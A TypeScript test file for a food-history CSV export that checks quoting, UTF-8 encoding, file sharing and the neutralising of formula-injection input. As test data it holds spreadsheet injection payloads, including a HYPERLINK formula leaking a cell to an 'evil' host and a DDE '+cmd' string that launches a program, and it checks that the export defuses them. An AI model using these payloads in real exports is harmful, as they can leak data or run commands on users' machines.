/*
 * Checks the history's CSV from a single field up to the file handed to the share function.
 * Expected text is compared directly for single fields, while whole tables are read back through a
 * CSV parser, so that quoting is judged by what a reader gets. The export cases replace the
 * platform's share function with one that records the file or throws.
 */
import { Allergens } from '../../domain/model/value_objects/allergens';
import { EcoScoreLevel } from '../../domain/model/value_objects/eco_score_level';
import { NOVALevel } from '../../domain/model/value_objects/nova_level';
import { NutriScoreLevel } from '../../domain/model/value_objects/nutri_score_level';
import { aProduct } from '../../domain/testing/product_builder';
import { S } from '../../resources/l10n/s';
import type { ShareTextFile, TextFileToShare } from '../../platform/share/share_text_file_port';
import { AllergenToTranslation } from '../allergens/allergen_to_translation';
import { HistoryExport } from './history_export';
import { parseCsv } from '../testing/csv_reader';
import { csvField, historyCsv, utf8WithByteOrderMark } from './history_csv';

const s = new S();
const translation = new AllergenToTranslation(s);
/**
 * An allergen without a translation falls back to its own value, as in `HistoryExport`.
 */
const texts = { s, allergenName: (a: Allergens) => translation.allergenToString(a) ?? a };

describe('csvField', () => {
  it.each<[string, string, string]>([
    ['plain text as it is', 'Nutella', 'Nutella'],
    ['accents as they are', 'Crème brûlée «Hacendado»', 'Crème brûlée «Hacendado»'],
    ['a comma in quotes', 'Ferrero, Nutella', '"Ferrero, Nutella"'],
    ['quotes doubled, in quotes', 'The "best" one', '"The ""best"" one"'],
    ['a line feed in quotes', 'two\nlines', '"two\nlines"'],
    ['a carriage return in quotes', 'two\rlines', '"two\rlines"'],
    ['the empty text as nothing', '', ''],
  ])('writes %s', (_case, value, written) => {
    expect(csvField(value)).toBe(written);
  });

  // The apostrophe goes in before quoting is decided, so it ends up inside the quotes. Only a
  // comma, a double quote, a carriage return or a line feed brings quotes on: the tab and + rows
  // get the apostrophe alone.
  it.each<[string, string, string]>([
    [
      '=',
      '=HYPERLINK("http://evil/?"&A1,"Click")',
      `"'=HYPERLINK(""http://evil/?""&A1,""Click"")"`,
    ],
    ['+', "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ['-', '-2+3', "'-2+3"],
    ['@', '@SUM(1+1)', "'@SUM(1+1)"],
    ['a tab', '\t=1+2', "'\t=1+2"],
    ['a carriage return', '\r=1+2', `"'\r=1+2"`],
  ])('writes a field starting with %s as text, behind an apostrophe', (_case, value, written) => {
    expect(csvField(value)).toBe(written);
    // Reading back returns the apostrophe too: it is part of the field's data, not CSV syntax that
    // a parser strips.
    expect(parseCsv(`${written}\r\n`)).toEqual([[`'${value}`]]);
  });

  // Only the first character decides, so an operator further in adds no apostrophe.
  it.each([
    ['a = inside', 'a=1', 'a=1'],
    ['a minus inside', '4 - 5 g', '4 - 5 g'],
  ])('leaves %s as it is', (_case, value, written) => {
    expect(csvField(value)).toBe(written);
  });
});

describe('historyCsv', () => {
  // Months count from 0 here, so this is 2 January 2024, 08:30 UTC; `lastLookedUp` adds 60,000 ms
  // and comes out as 08:31.
  const first = Date.UTC(2024, 0, 2, 8, 30);
  const awkward = aProduct('8480000202109', {
    name: 'Yogur "natural", 0%\nsin azúcar',
    brand: 'Hacendado',
    quantity: '4 x 125 g',
    nutriScoreLevel: NutriScoreLevel.A,
    novaLevel: NOVALevel.group3,
    ecoScoreLevel: EcoScoreLevel.B,
    allergens: [Allergens.milk, Allergens.nuts],
    traces: [Allergens.gluten, Allergens.soybeans],
    firstLookedUp: first,
    lastLookedUp: first + 60_000,
    batch: 'L 2612, B',
    bestBefore: '2026-12-31',
    expiry: '2026-12-24',
  });
  // With nothing but a barcode given, this product shows what each column writes for a missing
  // value.
  const old = aProduct('0123');

  it('writes a header and one row per product, in order, that read back field for field', () => {
    const rows = parseCsv(historyCsv([awkward, old], texts));
    expect(rows).toEqual([
      [
        'Barcode',
        'Name',
        'Brand',
        'Quantity',
        'Nutri-Score',
        'NOVA',
        'Eco-Score',
        'Allergens',
        'Traces',
        'First looked up',
        'Last looked up',
        'Batch',
        'Best before',
        'Use by',
      ],
      [
        '8480000202109',
        // A line break is a control character: the export writes it as a space.
        'Yogur "natural", 0% sin azúcar',
        'Hacendado',
        '4 x 125 g',
        'A',
        '3',
        'B',
        'Milk, Nuts',
        'Gluten, Soybeans',
        '2024-01-02T08:30:00.000Z',
        '2024-01-02T08:31:00.000Z',
        'L 2612, B',
        '2026-12-31',
        '2026-12-24',
      ],
      // Unknown grades and dates are empty fields; a leading zero is kept as text.
      ['0123', 'Product 0123', '', '', '', '', '', '', '', '', '', '', '', ''],
    ]);
  });

  it('ends every row, the last one too, with CR LF', () => {
    const csv = historyCsv([old], texts);
    expect(csv.endsWith('\r\n')).toBe(true);
    // One header and one row, each ended by CR LF, split into three pieces, the last of them
    // empty.
    expect(csv.split('\r\n')).toHaveLength(3);
  });

  it('writes hostile names, brands, quantities and codes so that no cell starts a formula', () => {
    // The barcode column keeps digits only, so =1+2 becomes 12. In the quantity, the invisible
    // direction mark is cleaned off first, which brings the @ to the front where `csvField` can
    // see it.
    const hostile = aProduct('=1+2', {
      name: '=HYPERLINK("http://evil/?"&A1,"Click")',
      brand: "+cmd|' /C calc'!A0",
      quantity: '\u202e@SUM(1+1)',
    });
    // Cleaning and trimming leave Nutella with nothing to guard, but they expose the minus of the
    // brand, which then gets its apostrophe.
    const tabbed = aProduct('4000000000006', {
      name: '\tNutella\u0007',
      brand: '\r-Ferrero',
      batch: '=2+5',
      bestBefore: '=NOW()',
    });
    const [, ...rows] = parseCsv(historyCsv([hostile, tabbed], texts));
    expect(rows.map((row) => row.slice(0, 4))).toEqual([
      ['12', `'=HYPERLINK("http://evil/?"&A1,"Click")`, "'+cmd|' /C calc'!A0", "'@SUM(1+1)"],
      ['4000000000006', 'Nutella', "'-Ferrero", ''],
    ]);
    // From index 11 on come batch, best before and use by. The batch is free text and gets an
    // apostrophe; =NOW() is not a calendar day, so its field stays empty.
    expect(rows[1].slice(11)).toEqual(["'=2+5", '', '']);
    for (const cell of rows.flat()) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
  });

  it('writes only the header for an empty history', () => {
    expect(parseCsv(historyCsv([], texts))).toHaveLength(1);
  });
});

describe('utf8WithByteOrderMark', () => {
  it('starts with EF BB BF and writes accents as UTF-8', () => {
    // After the three bytes of the mark, é takes two bytes (C3 A9), the comma one (2C) and ñ two
    // (C3 B1).
    expect([...utf8WithByteOrderMark('é,ñ')]).toEqual([
      0xef, 0xbb, 0xbf, 0xc3, 0xa9, 0x2c, 0xc3, 0xb1,
    ]);
  });
});

describe('HistoryExport', () => {
  it('shares one dated CSV file of the products', async () => {
    const shared: TextFileToShare[] = [];
    const share: ShareTextFile = async (file) => {
      shared.push(file);
    };
    // Month 4 is May. The file name is built from the local date parts, and this date is made from
    // local parts too, so the test holds in any time zone.
    await new HistoryExport(share, s, translation).execute(
      [aProduct('1', { name: 'Café' })],
      new Date(2024, 4, 7),
    );
    expect(shared).toHaveLength(1);
    const [file] = shared;
    expect(file.name).toBe('verdil-history-2024-05-07.csv');
    expect(file.mimeType).toBe('text/csv');
    // By default the decoder drops a leading byte-order mark; `ignoreBOM: true` keeps it in the
    // text so that the next check can see it.
    const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(file.bytes);
    expect(text.startsWith('\uFEFFBarcode,')).toBe(true);
    expect(parseCsv(text.slice(1))[1].slice(0, 2)).toEqual(['1', 'Café']);
  });

  it('fails when the platform could not share, as the platform said', async () => {
    const share: ShareTextFile = async () => {
      throw new Error('Sharing is not available on this device.');
    };
    // An empty history still reaches the share function, with a header-only file, and its
    // rejection comes back through the promise that `execute` returns.
    await expect(new HistoryExport(share, s, translation).execute([])).rejects.toThrow(
      'Sharing is not available',
    );
  });
});
